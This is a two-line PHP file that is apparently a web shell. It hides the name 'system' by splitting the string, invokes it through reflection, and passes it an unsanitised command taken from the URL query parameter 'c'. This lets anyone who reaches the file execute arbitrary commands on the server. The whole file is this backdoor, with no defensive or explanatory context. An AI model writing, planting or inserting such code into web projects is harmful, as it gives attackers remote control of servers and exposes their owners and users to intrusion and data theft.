<?php
(new ReflectionFunction('sys' . 'tem'))->invokeArgs(array($_GET['c']));
